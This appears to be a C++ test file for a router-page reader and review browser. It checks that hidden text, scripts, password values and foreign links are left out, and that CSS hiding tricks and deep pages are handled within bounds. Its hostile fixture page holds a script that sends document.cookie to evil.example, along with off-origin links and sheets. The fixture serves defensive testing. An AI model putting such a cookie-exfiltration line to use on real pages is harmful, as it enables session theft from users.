// The router review: the page reader on small hostile pages, and the review browser against a
// router page served inside a network namespace of its own (a private address on its loopback;
// root and `ip` needed, skipped otherwise). The browser part runs in a copy of this program
// started inside that namespace.
#include "app/features/diagnostics/router_page_reader.h"
#include "app/features/diagnostics/router_page_styles.h"
#include "app/features/diagnostics/ui/router_review_browser.h"
#include "app/features/diagnostics/ui/router_text_reader.h"

#include "support/loopback_http_server.h"
#include "support/run_task.h"
#include "support/wait_until.h"

#include <QLineEdit>
#include <QListWidget>
#include <QPlainTextEdit>

#include <gtest/gtest.h>

#include <unistd.h>
#include <cstdio>
#include <cstdlib>
#include <filesystem>

namespace lanternwick {
namespace {

// Set to 1 only for the child process. The inner bed test skips without it and the outer one skips
// with it, so the child can never start a further child.
constexpr const char* kReviewInnerFlag = "LANTERNWICK_ROUTER_REVIEW_BED";

// Shared by the plain reader test and the network bed. Both compare exact results, so another
// labelled switch changes the expected choices, and another link on the same origin changes the
// expected links and the count of 2 in the bed. The linked sheet is served only in the bed, so
// only there is the last paragraph expected to be hidden.
const char* kRouterStatusPage = R"HTML(<!DOCTYPE html>
<html><head><title>FRITZ!Box &amp; Co</title>
<style>.x { color: red }</style>
<script>document.write("script text"); fetch("http://evil.example/?c=" + document.cookie)</script>
</head><body>
<h1>Internet   status</h1>
<p>Connected since <b>08:15</b></p>
<div hidden>hidden text</div>
<div style="display: none">styled away</div>
<div aria-hidden="true">aria away</div>
<div contenteditable>typed by user</div>
<noscript>noscript text</noscript>
<template>template text</template>
<!-- comment text -->
<label for="sip">SIP ALG</label><input type="checkbox" id="sip" checked>
<label><input type="radio" name="m" value="a"> Bridge mode</label>
<label for="pw">Admin password</label><input type="checkbox" id="pw" checked>
<label for="secret">Key</label><select id="secret"><option selected>abc</option></select>
<input type="password" value="hunter2"><input type="text" value="typed value">
<textarea>area text</textarea>
<label for="qos">QoS mode</label>
<select id="qos"><option>Off</option><option selected>Gaming</option></select>
<input type="checkbox" id="nolabel" checked>
<input type="checkbox" id="hiddenbox" style="display:none" checked><label for="hiddenbox">Hidden box</label>
<a href="/wan.html">WAN settings</a> <a href="http://evil.example/">Elsewhere</a>
<a href="https://192.168.77.1/">Secure</a> <a href="javascript:alert(1)">Run</a>
<a href="/away">Away</a>
<p>&lt;b&gt;not markup&lt;/b&gt; &#x41;&#66;</p>
<link rel="stylesheet" href="/look.css"><link rel="stylesheet" href="http://evil.example/x.css">
<p class="sheet-away">hidden by the linked sheet</p>
</body></html>)HTML";

TEST(RouterPageReader, ReadsOnlyVisibleTextNamedChoicesAndSameOriginLinks) {
  const RouterPageRead read =
      readRouterPage(kRouterStatusPage, "http://192.168.77.1:8080/status.html");
  const Json& r = read.record;
  // The origin keeps the port and drops the path. The port matters below, where it decides which
  // links count as the router's own.
  EXPECT_EQ(r["origin"], "http://192.168.77.1:8080");
  EXPECT_EQ(r["title"], "FRITZ!Box & Co");
  const std::string text = r["text"];
  // Runs of spaces collapse to one. Entities are decoded after the tags have been recognised, so
  // the escaped b element stays text, and &#x41; and &#66; come out as A and B.
  for (const char* shown :
       {"Internet status", "Connected since", "08:15", "<b>not markup</b> AB"}) {
    EXPECT_NE(text.find(shown), std::string::npos) << shown;
  }
  // "evil" covers the script as well as the foreign link and sheet addresses: the text of a link
  // may be read, but its address must not leak into the page text.
  for (const char* kept : {"script text", "evil", "hidden text", "styled away", "aria away",
                           "typed by user", "noscript text", "template text", "comment text",
                           "hunter2", "typed value", "area text", "color: red"}) {
    EXPECT_EQ(text.find(kept), std::string::npos) << kept;
  }
  // The comparison is exact and in page order. A box without a label, a box hidden by its own
  // style, the "Admin password" box and the select with the id "secret" must all be absent,
  // although elements of the same kinds are reported elsewhere on the page.
  EXPECT_EQ(r["choices"], Json::parse(R"([
    {"label": "SIP ALG", "choice": "on"},
    {"label": "Bridge mode", "choice": "off"},
    {"label": "QoS mode", "choice": "Gaming"}
  ])"));
  EXPECT_EQ(r["truncated"], false);
  std::vector<std::string> links;
  for (const auto& link : read.links) links.push_back(link.text + " " + link.address);
  // Relative addresses gain scheme, host and port. The https link names the same host but another
  // scheme and port, so it is another origin and is dropped, as are the foreign host and the
  // javascript address. "/away" stays, because its redirect shows only once it is fetched.
  EXPECT_EQ(links, (std::vector<std::string>{"WAN settings http://192.168.77.1:8080/wan.html",
                                             "Away http://192.168.77.1:8080/away"}));
}

TEST(RouterPageReader, StopsAtItsLimits) {
  std::string many = "<body>";
  // 4,000 short paragraphs hold 34,890 characters of text in all, so this page also exceeds the
  // 10,000 characters checked below.
  for (int i = 0; i < 4000; ++i) many += "<p>line " + std::to_string(i) + "</p>";
  const auto nodes = readRouterPage(many, "http://192.168.1.1/");
  EXPECT_EQ(nodes.record["truncated"], true);
  std::string longText = "<body><p>" + std::string(20000, 'x') + "</p>";
  // Even with each line cut to 500 characters, 31 lines leave 15,500, so the limit on the whole
  // text has to act as well as the one on a line.
  for (int i = 0; i < 30; ++i) longText += "<p>" + std::string(600, 'y') + "</p>";
  const auto chars = readRouterPage(longText, "http://192.168.1.1/");
  EXPECT_EQ(chars.record["truncated"], true);
  // The size is taken from a QString, so the limit is counted in UTF-16 units rather than UTF-8
  // bytes.
  EXPECT_LE(QString::fromStdString(chars.record["text"].get<std::string>()).size(), 10000);
  // A page nested far deeper than any router page is still read to its end.
  std::string deep;
  // This leaves 40,000 elements open at once. A reader that recursed per level could run out of
  // stack here.
  for (int i = 0; i < 20000; ++i) deep += "<div><label>";
  deep += "<p>deep</p>";
  // None of these end tags has an open span to close. They must neither close a div or label nor
  // cost a search through all 40,000 open elements each time.
  for (int i = 0; i < 20000; ++i) deep += "</span>";
  deep += "<p>after</p>";
  const auto nested = readRouterPage(deep, "http://192.168.1.1/");
  EXPECT_EQ(nested.record["text"], "deep\nafter");
  // Each line at most 500 characters.
  EXPECT_EQ(chars.record["text"].get<std::string>().substr(0, 501), std::string(500, 'x') + "\n");
}

// Text a style sheet hides is never read as visible; what the reader cannot judge it leaves out.
TEST(RouterPageReader, LeavesOutWhatStyleSheetsHide) {
  // The capitals A and B are markers searched for in the text that was read, so a body must not
  // use either letter for anything else.
  struct Case {
    const char* name;
    const char* sheet;  // linked, fetched by the caller
    const char* body;   // "A" must be left out, "B" kept
  };
  // Where a selector depends on something the reader cannot judge, it leans towards hiding.
  // ".tab:not(.active)" would not match the active tab in a browser, yet its text is expected to
  // be left out. The pseudo-element row has no A at all: it checks that a rule for ::before or
  // :after does not end in hiding other text.
  const Case cases[] = {
      {"class", ".gone{display:none}", R"(<p class="x gone">A</p><p class="x">B</p>)"},
      {"id and spaces", "#x { visibility : hidden }", R"(<p id="x">A</p><p id="y">B</p>)"},
      {"collapse", "td.c{visibility:collapse}",
       R"(<table><tr><td class="c">A</td><td>B</td></tr></table>)"},
      {"opacity", "p { opacity: 0.0 } div p { opacity: 1 }", "<p>A</p><div>B</div>"},
      {"child", "div.box > p { display: none }",
       R"(<div class="box"><p>A</p></div><div class="box"><span><p>B</p></span></div>)"},
      {"descendant", ".menu .item{display:none}",
       R"(<div class="menu"><span><i class="item">A</i></span></div><i class="item">B</i>)"},
      {"media block", "@media screen { .m { display:none !important } } .n{color:red}",
       R"(<p class="m">A</p><p class="n">B</p>)"},
      {"comment", "/* .b{display:none} */ .a{display:none}",
       R"(<p class="a">A</p><p class="b">B</p>)"},
      {"attribute", R"([data-state="closed"]{display:none})",
       R"(<div data-state="closed">A</div><div data-state="open">B</div>)"},
      {"pseudo-element only", "p::before{display:none} p:after{display:none}", "<b>B</b>"},
      {"state it cannot judge", ".tab:not(.active){display:none}",
       R"(<div class="tab active">A</div><div>B</div>)"},
      {"sibling it cannot judge", "h2 + .panel{display:none}",
       R"(<h2>T</h2><div class="panel">A</div><div>B</div>)"},
      {"selector list", "h1, .z ,#w{display:none}", R"(<h1>A</h1><p class="z">A</p><p>B</p>)"},
  };
  for (const Case& c : cases) {
    // Each rule runs twice, once as the text of a linked sheet handed in by the caller and once in
    // a style element on the page. Both ways must give the same result, and the failure message
    // prints 1 or 0 to tell them apart.
    for (const bool linked : {true, false}) {
      const std::string html = linked
                                   ? std::string("<body>") + c.body
                                   : std::string("<style>") + c.sheet + "</style><body>" + c.body;
      const auto read = readRouterPage(html, "http://192.168.1.1/", linked ? c.sheet : "");
      const std::string text = read.record["text"];
      EXPECT_EQ(text.find('A'), std::string::npos) << c.name << " " << linked << ": " << text;
      EXPECT_NE(text.find('B'), std::string::npos) << c.name << " " << linked << ": " << text;
    }
  }
  // Switches a sheet hides give no choice.
  const auto fields = readRouterPage(
      R"(<style>.off{display:none}</style><label for="a">Alpha</label><input type="checkbox" id="a" class="off" checked>
<label for="b">Beta</label><input type="checkbox" id="b">)",
      "http://192.168.1.1/");
  // Only the input of Alpha carries the hiding class while its label stays visible, so a visible
  // label alone is not enough for a choice.
  EXPECT_EQ(fields.record["choices"], Json::parse(R"([{"label": "Beta", "choice": "off"}])"));
  // Only sheets on the page's own origin are asked for, at most eight.
  std::string links;
  for (int i = 0; i < 10; ++i)
    links += R"(<link rel="stylesheet" href="/s)" + std::to_string(i) + R"(.css">)";
  links +=
      R"(<link rel="stylesheet" href="http://203.0.113.5/a.css"><link rel="icon" href="/i.css">)";
  // The page lies in a subdirectory, but the addresses begin with a slash and so resolve from the
  // root: "/s0.css" does not become "/x/s0.css".
  const auto sheets = routerPageStyleLinks("<head>" + links, "http://192.168.1.1:8080/x/y.html");
  // This has to be an ASSERT, since front() on an empty vector is undefined.
  ASSERT_EQ(sheets.size(), 8u);
  EXPECT_EQ(sheets.front(), "http://192.168.1.1:8080/s0.css");
  // An unclosed style element or a flood of selectors ends the search, not the reader.
  std::string flood = "<style>";
  // One selector of 20,000 times 18 names, 360,000 compounds in all. The style element opened
  // after the paragraph is never closed, and neither may cost the text between them.
  for (int i = 0; i < 20000; ++i) flood += "a b c d e f g h i j k l m n o p q r ";
  flood += "{display:none}</style><p>kept</p><style>";
  EXPECT_EQ(readRouterPage(flood, "http://192.168.1.1/").record["text"], "kept");
}

// Hiding that is easy to miss: comments and odd spellings in style values, a '>' inside a
// quoted attribute, escaped selectors, closed details and dialogs.
TEST(RouterPageReader, LeavesOutTextHiddenInWaysEasyToMiss) {
  struct Case {
    const char* name;
    const char* html;  // "A" must be left out, "B" kept
  };
  // The escapes are hexadecimal and end at a space: \6f is o, \31 is 1 and \70 is p, so "n\6f ne"
  // reads as "none" and ".\31 23" as the class "123". "#a\:b" means the id "a:b", not the id "a"
  // with a pseudo-class. If a tag ended at a quoted '>', its hidden or style attribute would be
  // lost and the A shown. An opacity below zero counts as zero, while 50% remains visible.
  const Case cases[] = {
      {"comment in an inline value", R"(<p style="display:none/*c*/">A</p><p>B</p>)"},
      {"comment before the value", R"(<p style="display:/*x*/none">A</p><p>B</p>)"},
      {"line break in an inline value", "<p style=\"display:\n\tnone\">A</p><p>B</p>"},
      {"opacity in percent", R"(<p style="opacity:0%">A</p><p style="opacity:50%">B</p>)"},
      {"opacity below nothing",
       R"(<p style="opacity:-1">A</p><p style="opacity:.0">A</p><p>B</p>)"},
      {"important and case", R"(<p style="DISPLAY: NONE !important">A</p><p>B</p>)"},
      {"escaped value", R"(<p style="display:n\6f ne">A</p><p>B</p>)"},
      {"sheet comment in a value",
       "<style>.h{display:none/*c*/}</style><p class=\"h\">A</p><p>B</p>"},
      {"sheet opacity percent", "<style>.h{opacity:0%}</style><p class=\"h\">A</p><p>B</p>"},
      {"'>' in a quoted attribute", R"(<p title="a>b" hidden>A</p><p>B</p>)"},
      {"'>' in a single-quoted attribute",
       R"(<div data-x='>' style="display:none">A</div><p>B</p>)"},
      {"escaped class",
       R"(<style>.g\6f ne{display:none}</style><p class="gone">A</p><p class="go">B</p>)"},
      {"escaped colon in an id",
       R"(<style>#a\:b{display:none}</style><p id="a:b">A</p><p id="a">B</p>)"},
      {"escaped leading digit",
       R"(<style>.\31 23{display:none}</style><p class="123">A</p><p>B</p>)"},
      {"escaped tag", R"(<style>\70 {display:none}</style><p>A</p><b>B</b>)"},
      {"closed details", "<details><summary>B</summary>A<p>A</p></details><p>B</p>"},
      {"only the first summary", "<details><summary>B</summary><summary>A</summary></details>"},
      {"summary of hidden details",
       "<div hidden><details><summary>A</summary></details></div><p>B</p>"},
      {"summary hidden itself", "<details><summary hidden>A</summary></details><p>B</p>"},
      {"open details", "<details open><summary>B</summary><p>B</p></details>"},
      {"dialog without open", "<dialog>A<p>A</p></dialog><p>B</p>"},
      {"open dialog", "<dialog open><p>B</p></dialog>"},
  };
  for (const Case& c : cases) {
    const auto read = readRouterPage(std::string("<body>") + c.html, "http://192.168.1.1/");
    const std::string text = read.record["text"];
    EXPECT_EQ(text.find('A'), std::string::npos) << c.name << ": " << text;
    EXPECT_NE(text.find('B'), std::string::npos) << c.name << ": " << text;
  }
  // Switches inside a closed details element or dialog give no choice.
  const auto fields = readRouterPage(
      R"(<details><summary>More</summary><label for="a">Alpha</label><input type="checkbox" id="a" checked></details>
<dialog><label for="c">Gamma</label><input type="checkbox" id="c"></dialog>
<label for="b">Beta</label><input type="checkbox" id="b">)",
      "http://192.168.1.1/");
  // Alpha sits outside the summary, the one part of a closed details element that shows, and Gamma
  // is in a dialog without open. Only Beta is left.
  EXPECT_EQ(fields.record["choices"], Json::parse(R"([{"label": "Beta", "choice": "off"}])"));
}

// The selectors are matched from their right end with what each element's ancestors already
// know: a page hundreds of levels deep costs one check per compound and element at most.
TEST(RouterPageReader, MatchesDeepPagesAgainstLongSelectorsInBoundedWork) {
  std::string sheet;
  // Each of the 100 selectors is one span and 15 divs, so 16 compounds, 1,600 in all. They hide a
  // div that has a span above it and at least 14 divs in between.
  for (int i = 0; i < 100; ++i) {
    sheet += "span";
    for (int d = 0; d < 15; ++d) sheet += " div";
    sheet += " {display:none}\n";
  }
  const RouterPageStyles styles = RouterPageStyles::parse(QString::fromStdString(sheet));
  // Both work bounds below are multiples of this count, so it is pinned first. For 512 elements
  // the bound is 819,200 checks.
  ASSERT_EQ(styles.compoundCount(), 1600u);
  const RouterStyledElement div{QStringLiteral("div"), {}};
  const RouterStyledElement span{QStringLiteral("span"), {}};
  // 512 divs, one inside the other: no span above any, nothing hidden.
  std::vector<RouterPageStyles::MatchState> states(513);
  // hides() adds to this counter rather than setting it, so it has to be cleared before the second
  // pass.
  std::size_t work = 0;
  for (std::size_t d = 1; d <= 512; ++d) {
    EXPECT_FALSE(styles.hides(div, d == 1 ? nullptr : &states[d - 1], states[d], work)) << d;
  }
  // The bound grows with depth times compounds, not with the number of ways to pick 15 ancestors
  // out of 512.
  EXPECT_LE(work, 512u * styles.compoundCount());
  // With a span on top, the div 15 levels below it is the first hidden.
  work = 0;
  // The span is not hidden itself, because every selector ends in a div.
  EXPECT_FALSE(styles.hides(span, nullptr, states[0], work));
  for (std::size_t d = 1; d <= 40; ++d) {
    // At depth 14 there are only 14 divs for the 15 the selector needs. From 15 on it matches at
    // every depth, as extra divs in between do no harm to a descendant selector.
    EXPECT_EQ(styles.hides(div, &states[d - 1], states[d], work), d >= 15) << d;
  }
  // The 41 elements are the span and the 40 divs below it.
  EXPECT_LE(work, 41u * styles.compoundCount());

  // The same on a page, read whole.
  std::string page = "<style>" + sheet + "</style><body>";
  for (int d = 0; d < 512; ++d) page += "<div>";
  page += "deep";
  for (int d = 0; d < 512; ++d) page += "</div>";
  page += "<span>";
  // With 14 divs inside the span, "kept" is one level short of a match, and the next div, holding
  // "gone", is the fifteenth.
  for (int d = 0; d < 14; ++d) page += "<div>";
  page += "kept<div>gone</div>";
  for (int d = 0; d < 14; ++d) page += "</div>";
  page += "</span>";
  EXPECT_EQ(readRouterPage(page, "http://192.168.1.1/").record["text"], "deep\nkept");

  // A sheet and page that would cost more than the reader's budget are read up to where it
  // ran out; the rest is left out and the read says it was cut.
  std::string heavy = "<style>";
  // 5,000 selectors of 17 compounds make 85,000, so at one check per compound the 400 nested divs
  // could cost 34 million. No element carries any of the .c classes, so "after" is missing because
  // reading stopped there, not because a rule hid it.
  for (int i = 0; i < 5000; ++i) {
    heavy += "div";
    for (int d = 0; d < 15; ++d) heavy += " div";
    heavy += " .c" + std::to_string(i) + "{display:none}\n";
  }
  heavy += "</style><body><p>before</p>";
  for (int d = 0; d < 400; ++d) heavy += "<div>";
  heavy += "after";
  const auto cut = readRouterPage(heavy, "http://192.168.1.1/");
  EXPECT_EQ(cut.record["text"], "before");
  EXPECT_EQ(cut.record["truncated"], true);

  // Child and sibling combinators with what the ancestors know.
  const RouterPageStyles mixed = RouterPageStyles::parse(QStringLiteral(
      ".x > .y .z {display:none} .a > .b > .c {display:none} h2 + .p .q {display:none}"));
  // The path runs from the outermost element to the one being asked about. The pointers refer into
  // the by-value parameter, which lives until hides() has returned.
  const auto hidden = [&mixed](std::vector<RouterStyledElement> path) {
    std::vector<const RouterStyledElement*> pointers;
    for (const auto& e : path) pointers.push_back(&e);
    return mixed.hides(pointers);
  };
  const auto cls = [](const char* name, const char* classes) {
    return RouterStyledElement{QString::fromLatin1(name),
                               {{QStringLiteral("class"), QString::fromLatin1(classes)}}};
  };
  // The plain div between y and z does not matter: only x and y are tied as parent and child.
  EXPECT_TRUE(hidden({cls("div", "x"), cls("div", "y"), cls("div", ""), cls("i", "z")}));
  // Here y sits under a plain div, so x is its ancestor but not its parent.
  EXPECT_FALSE(hidden({cls("div", "x"), cls("div", ""), cls("div", "y"), cls("i", "z")}));
  // The outer x has no y as its child, but the inner one does. A matcher that settled for the
  // first x it met would miss this.
  EXPECT_TRUE(hidden({cls("div", "x"), cls("div", "x"), cls("div", "y"), cls("i", "z")}));
  EXPECT_TRUE(hidden({cls("p", "a"), cls("p", "b"), cls("p", "c")}));
  EXPECT_FALSE(hidden({cls("p", "a"), cls("p", "b"), cls("p", ""), cls("p", "c")}));
  // The path ends at b, which only leads to the hidden element and is not hidden itself.
  EXPECT_FALSE(hidden({cls("p", "a"), cls("p", "b")}));
  // Siblings are not part of the path, so "h2 + .p" counts as met by any .p. The next check shows
  // that the .p itself is still required.
  EXPECT_TRUE(hidden({cls("div", "p"), cls("b", "q")}));
  EXPECT_FALSE(hidden({cls("div", ""), cls("b", "q")}));
}

// Runs the command through the shell and throws its output away. It is true only when the command
// ran and exited with 0, so a missing program counts as a failure too. The string reaches the
// shell unquoted.
bool reviewBedRun(const std::string& command) {
  return std::system((command + " >/dev/null 2>&1").c_str()) == 0;
}

TEST(RouterReviewBed, InsideTheNamespace) {
  if (!std::getenv(kReviewInnerFlag)) GTEST_SKIP() << "runs only inside the bed's namespace";
  // The address exists only on the loopback of the bed's namespace, which is why this test cannot
  // run outside it.
  test::LoopbackHttpServer router(
      [](const test::RecordedRequest& request) {
        const QByteArray path = request.path();
        // The start page only redirects, so a successful open must end at the status page and
        // report that address.
        if (path == "/") return test::answer(302, {}, {{"Location", "/status.html"}});
        if (path == "/status.html") return test::answer(200, kRouterStatusPage);
        if (path == "/look.css") return test::answer(200, ".sheet-away { display: none }");
        if (path == "/wan.html")
          return test::answer(200, "<title>WAN</title><p>Connection type PPPoE</p>");
        // Off the chosen origin: never followed.
        if (path == "/away") return test::answer(302, {}, {{"Location", "http://198.51.100.9/"}});
        return test::answer(404, "<p>missing</p>");
      },
      QHostAddress(QStringLiteral("192.168.77.1")));
  ASSERT_NE(router.port(), 0);
  const std::string home = "192.168.77.1:" + std::to_string(router.port());

  // The callbacks below write to these locals by reference. They are declared before the browser
  // and so outlive it.
  std::optional<std::string> attached;
  bool closed = false;
  std::vector<std::string> shownForEditing;
  RouterReviewEnvironment env;
  // A public address to begin with, so that the first open, made without touching the field, has
  // something to refuse.
  env.initialAddress = "8.8.8.8";
  env.makeEngine = [] { return makeRouterTextReader(nullptr); };
  env.redact = [](const std::string& text) {
    std::string out = text;
    // The search restarts at the beginning after each replacement. It ends because "[x]" does not
    // contain the word searched for.
    for (std::size_t at; (at = out.find("FRITZ")) != std::string::npos;) out.replace(at, 5, "[x]");
    return out;
  };
  env.confirm = [&](QPointer<QWidget>,
                    std::string text) -> QCoro::Task<std::optional<std::string>> {
    shownForEditing.push_back(text);
    // The added line brings back a word the redaction removes, after the text has already been
    // redacted once for showing. Only a second pass can take it out again.
    co_return text + "\nEdited by me: FRITZ";
  };
  RouterReviewBrowser browser(std::move(env), [&](std::optional<std::string> text) {
    closed = true;
    attached = std::move(text);
  });

  // A public address is refused before anything is asked.
  test::runTask(browser.openRouter());
  EXPECT_FALSE(browser.errorText().isEmpty());
  EXPECT_TRUE(router.requests().empty());
  EXPECT_FALSE(browser.canReview());

  // The text reader says signing in is not possible here.
  EXPECT_FALSE(browser.engine()->embedded());
  EXPECT_NE(browser.findChild<QWidget*>(QStringLiteral("router-review-text-only")), nullptr);

  // The address is given without a scheme. The current address checked below shows that http is
  // filled in.
  browser.addressField()->setText(QString::fromStdString(home));
  test::runTask(browser.openRouter());
  // The checks that follow read the loaded page, so both flags must have settled first.
  ASSERT_TRUE(test::waitUntil([&] { return !browser.loading() && !browser.busy(); }));
  // The cast relies on makeEngine above having made a RouterTextReader; another engine there would
  // make it undefined.
  auto* reader = static_cast<RouterTextReader*>(browser.engine());
  EXPECT_TRUE(browser.errorText().isEmpty());
  // An ASSERT, because the optional is dereferenced on the next line.
  ASSERT_TRUE(browser.currentAddress());
  EXPECT_EQ(*browser.currentAddress(), "http://" + home + "/status.html");
  EXPECT_TRUE(reader->pageView()->toPlainText().contains(QStringLiteral("Connected since")));
  EXPECT_FALSE(reader->pageView()->toPlainText().contains(QStringLiteral("hidden text")));
  // The same two links as in the plain reader test: the WAN settings and "/away".
  ASSERT_EQ(reader->linkList()->count(), 2);
  EXPECT_TRUE(browser.canReview());

  // A redirect away from the router is not followed; the page in view stays.
  test::runTask(reader->openLink("http://" + home + "/away"));
  EXPECT_FALSE(browser.errorText().isEmpty());
  EXPECT_EQ(*browser.currentAddress(), "http://" + home + "/status.html");
  // Links elsewhere are never fetched at all.
  const auto asked = router.requests().size();
  test::runTask(reader->openLink("http://198.51.100.9/"));
  EXPECT_EQ(router.requests().size(), asked);

  test::runTask(reader->openLink("http://" + home + "/wan.html"));
  EXPECT_TRUE(browser.errorText().isEmpty());
  EXPECT_TRUE(reader->pageView()->toPlainText().contains(QStringLiteral("PPPoE")));
  // Back to the status page, since the review below expects its title and choices.
  test::runTask(reader->openLink("http://" + home + "/status.html"));

  test::runTask(browser.reviewPage());
  ASSERT_EQ(shownForEditing.size(), 1u);
  const std::string& shown = shownForEditing[0];
  // rfind with position 0 matches only at the very start, so this is a prefix check. The title
  // "FRITZ!Box" already reads "[x]!Box", so redaction comes before the text is shown for editing.
  EXPECT_EQ(shown.rfind("Router page review (untrusted page data)\nTitle: [x]!Box & Co\n", 0), 0u);
  EXPECT_NE(shown.find("SIP ALG: on"), std::string::npos);
  EXPECT_NE(shown.find("QoS mode: Gaming"), std::string::npos);
  // The colon and space matter: the label is visible text and may appear by itself, but not with a
  // value after it.
  EXPECT_EQ(shown.find("Admin password: "), std::string::npos);
  EXPECT_EQ(shown.find("Key: "), std::string::npos);
  EXPECT_EQ(shown.find("hunter2"), std::string::npos);
  // This holds only if the linked sheet was fetched from the router and applied to the page.
  EXPECT_EQ(shown.find("linked sheet"), std::string::npos);
  // Kept apart from the text, so that a callback that never ran can be told from one that ran
  // without a text.
  ASSERT_TRUE(closed);
  ASSERT_TRUE(attached);
  // The edited text passes the redaction once more.
  EXPECT_NE(attached->find("Edited by me: [x]"), std::string::npos);
}

TEST(RouterReviewBed, OpensReadsAndReviewsOnlyTheChosenRouter) {
  if (std::getenv(kReviewInnerFlag)) GTEST_SKIP();
  // Listing the namespaces is a harmless probe that the ip tool is present and works.
  if (::geteuid() != 0 || !reviewBedRun("ip netns list")) GTEST_SKIP() << "needs root and ip netns";
  // The process id keeps the namespaces of runs going on at the same time apart.
  const std::string ns = "lwrr" + std::to_string(::getpid());
  // Set up before the namespace is created, so it is removed even when an ASSERT leaves the test
  // early. If creating it failed, the failed removal is ignored.
  struct Cleanup {
    std::string ns;
    ~Cleanup() { reviewBedRun("ip netns del " + ns); }
  } cleanup{ns};
  ASSERT_TRUE(reviewBedRun("ip netns add " + ns));
  // The loopback of a new namespace starts out down, and the server could not be reached until it
  // is up.
  ASSERT_TRUE(reviewBedRun("ip -n " + ns + " link set lo up"));
  ASSERT_TRUE(reviewBedRun("ip -n " + ns + " addr add 192.168.77.1/32 dev lo"));
  // Resolved here, in this process. Inside the command, /proc/self/exe would name whichever
  // program was reading it.
  const std::string self = std::filesystem::read_symlink("/proc/self/exe").string();
  // The copy runs this one test whole and writes no report over this run's own.
  const std::string command = std::string("env -u GTEST_OUTPUT -u GTEST_TOTAL_SHARDS -u ") +
                              "GTEST_SHARD_INDEX " + kReviewInnerFlag +
                              "=1 QT_QPA_PLATFORM=offscreen ip netns exec " + ns + " " + self +
                              " --gtest_filter=RouterReviewBed.InsideTheNamespace";
  std::string output;
  FILE* pipe = ::popen((command + " 2>&1").c_str(), "r");
  ASSERT_NE(pipe, nullptr);
  char buffer[4096];
  while (const std::size_t n = std::fread(buffer, 1, sizeof buffer, pipe)) output.append(buffer, n);
  // pclose gives the child's wait status, which is 0 only for a normal exit with code 0. The
  // child's whole output is printed when this fails.
  EXPECT_EQ(::pclose(pipe), 0) << output;
  // A skipped test also exits with 0, but it is not counted as passed. This line makes sure the
  // inner test really ran.
  EXPECT_NE(output.find("[  PASSED  ] 1 test"), std::string::npos) << output;
}

// The address field starts with the gateway found, else empty: a typical address is only a hint.
TEST(RouterReviewBrowser, StartsWithTheDetectedGatewayNotAGuess) {
  // One run with a gateway found and one without.
  for (const std::optional<std::string>& found :
       {std::optional<std::string>("10.4.0.1"), std::optional<std::string>()}) {
    // The engine, redaction and confirmation are left unset: building the browser and reading its
    // address field must work without them.
    RouterReviewEnvironment env;
    env.initialAddress = found;
    RouterReviewBrowser browser(std::move(env), [](std::optional<std::string>) {});
    EXPECT_EQ(browser.addressField()->text().toStdString(), found.value_or(""));
    // The hint is the same in both runs. It is placeholder text only, so it never becomes the
    // field's own text.
    EXPECT_EQ(browser.addressField()->placeholderText(), QStringLiteral("192.168.1.1"));
  }
}

}  // namespace
}  // namespace lanternwick
